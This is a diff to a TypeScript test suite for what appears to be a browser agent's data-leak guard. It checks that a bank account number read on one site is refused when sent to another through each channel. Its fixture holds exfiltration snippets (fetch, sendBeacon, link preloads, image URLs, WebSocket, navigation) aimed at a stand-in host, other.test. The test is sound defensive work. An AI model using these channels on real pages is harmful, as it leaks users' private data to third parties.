@@ -4,9 +4,20 @@ import { after, before, describe, test } from 'node:test';
 import assert from 'node:assert/strict';
 import { startStopRig, type StopRig } from './driver.ts';
 import type { PressState } from '../../app/browser-work/session/parts.ts';
+import { CARRY_CHANNELS } from '../../app/browser-work/verdicts/carry-channels.ts';
+import { blockedRequestLine } from '../../app/browser-work/trace/session-lines.ts';
 
 const VALUE = '110-234-567890';
 const OWN = '220-345-678901';
+// One button per way out, each sending the value read on the bank's page to another site.
+const OUT: Array<[string, string, string]> = [
+  ['document', `location.href = to('/doc?v=${VALUE}')`, '/doc'],
+  ['script', `fetch(to('/api'), { method: 'POST', body: 'v=${VALUE}' })`, '/api'],
+  ['beacon', `navigator.sendBeacon(to('/beacon'), 'v=${VALUE}')`, '/beacon'],
+  ['subresource', `const l = document.createElement('link'); l.rel = 'stylesheet'; l.href = to('/pre.css?v=${VALUE}'); document.head.append(l)`, '/pre.css'],
+  ['unread_data', `new Image().src = to('/long.gif?pad=' + 'a'.repeat(600000))`, '/long.gif'],
+  ['socket', `new WebSocket(to('/ws').replace('http', 'ws'))`, '/ws'],
+];
 let rig: StopRig;
 before(async () => {
   rig = await startStopRig({
@@ -23,6 +34,10 @@ before(async () => {
     'shop.test/later': `<title>나중</title><p>잠시 뒤에 보내요</p><script>setTimeout(() => { new Image().src = 'http://other.test:' + location.port + '/late.gif?v=${VALUE}'; }, 300);</script>`,
     'shop.test/pay-later': '<title>결제</title><p>결제 화면</p>',
     'shop.test/mine': `<title>내 정보</title><p>계좌 번호: ${OWN}</p>`,
+    'shop.test/out': `<title>보내기</title>${OUT.map(([id]) => `<button id="${id}">${id}</button>`).join('')}<script>
+      const to = (p) => 'http://other.test:' + location.port + p;
+      const on = { ${OUT.map(([id, js]) => `${id}: () => { ${js} }`).join(', ')} };
+      for (const [id, f] of Object.entries(on)) document.getElementById(id).onclick = f;</script>`,
   });
 });
 after(async () => {
@@ -61,6 +76,41 @@ describe('a value read on one site is refused on another', () => {
     assert.equal(r.why, 'carries_private');
     assert.deepEqual(rig.site.got('other', '/search'), []);
     await d.s.close();
+  });
+});
+
+describe('every way out is named on its refusal', () => {
+  test('each channel of the table, pressed after reading a value elsewhere, is refused under its name', async () => {
+    const seen = new Map<string, string>();
+    for (const [channel, , path] of OUT) {
+      const lines: string[] = [];
+      const d = rig.drive(['보내 줘'], { sinks: { onBlock: (i) => void lines.push(blockedRequestLine(i)) } });
+      await d.open(rig.site.url('bank', '/account'));
+      d.recordLast();
+      await d.open(rig.site.url('shop', '/out'));
+      const loader = d.core.st.doc.loader;
+      const waitFor = channel === 'socket' ? undefined : new RegExp(path.replace('.', '\\.'));
+      const r = await d.press(`#${channel}`, { kind: 'type', marks: { valueLoader: loader, typedLoader: loader }, ...(waitFor ? { waitFor } : {}) });
+      await waitUntil(() => lines.length > 0);
+      seen.set(channel, /"channel":"([a-z_]+)"/.exec(lines[0] ?? '')?.[1] ?? '');
+      // A socket is cut by the browser on its own time, after this driver's press has answered.
+      if (waitFor) assert.equal(r.status, 'refused', channel);
+      assert.deepEqual(rig.site.got('other', path), [], channel);
+      await d.s.close();
+    }
+    // The page's own values after typing, sent once the action is over.
+    const lines: string[] = [];
+    const d = rig.drive(['내 정보 봐 줘'], { sinks: { onBlock: (i) => void lines.push(blockedRequestLine(i)) } });
+    await d.open(rig.site.url('shop', '/mine'));
+    d.recordLast();
+    await d.sl.widen();
+    (d.core.st.press as PressState).loader = null;
+    d.sl.marks.valueLoader = d.core.st.doc.loader;
+    await d.core.send('Runtime.evaluate', { expression: `fetch('http://other.test:' + location.port + '/own?v=${OWN}'); 1` });
+    assert.equal((await d.waitJudged(/\/own\?/)).verdict, 'fail');
+    seen.set('typed_page_own', /"channel":"([a-z_]+)"/.exec(lines[0] ?? '')?.[1] ?? '');
+    await d.s.close();
+    assert.deepEqual(Object.fromEntries(seen), Object.fromEntries(CARRY_CHANNELS.map((c) => [c.channel, c.channel])));
   });
 });
 
